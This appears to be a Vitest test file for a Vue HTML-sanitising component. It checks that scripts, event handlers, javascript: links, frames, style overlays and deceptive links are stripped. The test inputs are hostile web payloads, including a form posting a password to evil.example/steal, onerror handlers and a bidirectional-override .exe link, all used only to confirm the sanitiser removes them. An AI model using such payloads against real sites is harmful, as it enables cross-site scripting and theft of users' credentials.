// @vitest-environment jsdom
import { mount } from '@vue/test-utils'
import { beforeAll, describe, expect, it } from 'vitest'
import SafeHtml from './SafeHtml.vue'
import { loadSanitizer } from './sanitize'

beforeAll(async () => {
  await loadSanitizer()
})

const render = (html: string, appMarkup = false) => mount(SafeHtml, { props: { html, appMarkup } }).get('div').element as HTMLElement

describe('outside markup keeps text formatting only', () => {
  it.each([
    { name: 'paragraphs, lists, emphasis and breaks', html: '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol>f<br>g</br>', shown: '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol>f<br>g<br>' },
    { name: 'a style attribute', html: '<p style="position:fixed;inset:0;z-index:99999">Cover</p>', shown: '<p>Cover</p>' },
    { name: 'a fixed overlay through a class', html: '<div class="ks-loading">x</div>', shown: 'x' },
    { name: 'a style element', html: '<style>body{display:none}</style><p>x</p>', shown: '<p>x</p>' },
    { name: 'a form with its inputs', html: '<form action="https://evil.example/steal"><input name="pw" value="1"><button>Send</button></form>', shown: 'Send' },
    { name: 'a frame', html: '<iframe src="https://evil.example"></iframe><p>x</p>', shown: '<p>x</p>' },
    { name: 'a remote image', html: '<p>a<img src="https://tracker.example/p.gif">b</p>', shown: '<p>ab</p>' },
    { name: 'a script and a handler', html: '<p onclick="x()">tap</p><script>x()</script>', shown: '<p>tap</p>' },
    { name: 'an https link', html: '<a href="https://maker.example.com/notes" target="_top" style="color:red">notes</a>', shown: '<a href="https://maker.example.com/notes" rel="noopener noreferrer">notes</a>' },
    { name: 'a plain http link', html: '<a href="http://maker.example.com/">site</a>', shown: 'site' },
    { name: 'a script link', html: '<a href="javascript:x()">go</a>', shown: 'go' },
    { name: 'a link with user info', html: '<a href="https://maker.example.com@evil.example/">site</a>', shown: 'site' },
    { name: 'a link with a bidirectional override', html: '<a href="https://evil.example/\u202Egpj.exe">file</a>', shown: 'file' },
    { name: 'a relative link', html: '<a href="/homePage">home</a>', shown: 'home' },
  ])('$name', ({ html, shown }) => {
    expect(render(html).innerHTML).toBe(shown)
  })

  it('hands a tapped link to its listener and never follows it itself', async () => {
    const wrapper = mount(SafeHtml, { props: { html: '<p>See <a href="https://maker.example.com/x"><b>notes</b></a></p>' }, attachTo: document.body })
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.find('b').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(wrapper.emitted('openLink')).toEqual([['https://maker.example.com/x']])
    wrapper.unmount()
  })
})

describe('sanitised markup', () => {
  it('keeps the app\'s own markup with its paragraph styles', () => {
    const el = render('<p class="upgrade-popup-title">Done</p><p class="upgrade-popup-notice">Restarting</p>', true)
    expect(el.querySelector('p.upgrade-popup-title')?.textContent).toBe('Done')
    expect(el.querySelector('p.upgrade-popup-notice')).not.toBeNull()
  })

  it.each([
    ['a script', '<p>hi</p><script>window.pwned = 1</script>', 'script'],
    ['an error handler', '<img src="x" onerror="window.pwned = 1">', '[onerror]'],
    ['a click handler', '<p onclick="window.pwned = 1">tap</p>', '[onclick]'],
    ['a script address', '<a href="javascript:window.pwned = 1">go</a>', '[href^="javascript"]'],
    ['a style element', '<style>body { display: none }</style><p>x</p>', 'style'],
    ['an embedded frame', '<iframe src="https://example.invalid"></iframe>', 'iframe'],
  ])('strips %s', (_, html, selector) => {
    expect(render(html).querySelector(selector)).toBeNull()
  })

  it('follows a change of its markup', async () => {
    const wrapper = mount(SafeHtml, { props: { html: '<b>one</b>' } })
    await wrapper.setProps({ html: '<i>two</i><svg onload="x()"></svg>' })
    expect(wrapper.html()).toContain('<i>two</i>')
    expect(wrapper.find('svg').exists()).toBe(false)
  })
})

describe('message box markup', () => {
  it('draws the app-built paragraphs of an html box, sanitised', async () => {
    const { Message } = await import('./Message')
    Message({ html: true, type: 'alert', message: '<p class="upgrade-popup-title">Done</p><img src=x onerror="x()">' })
    const dialog = document.body.querySelector('[role="dialog"]')!
    expect(dialog.querySelector('p.upgrade-popup-title')?.textContent).toBe('Done')
    expect(dialog.querySelector('[onerror]')).toBeNull()
    Message.closeAll()
  })
})

describe('before the sanitiser has loaded', () => {
  it('shows nothing rather than unsanitised markup', async () => {
    const { vi } = await import('vitest')
    vi.resetModules()
    const { default: Fresh } = await import('./SafeHtml.vue')
    const wrapper = mount(Fresh, { props: { html: '<img src=x onerror="x()">hello' } })
    expect(wrapper.find('img').exists()).toBe(false)
    expect(wrapper.text()).toBe('')
    const { loadSanitizer: load } = await import('./sanitize')
    await load()
    await wrapper.vm.$nextTick()
    expect(wrapper.text()).toBe('hello')
    expect(wrapper.find('[onerror]').exists()).toBe(false)
  })
})
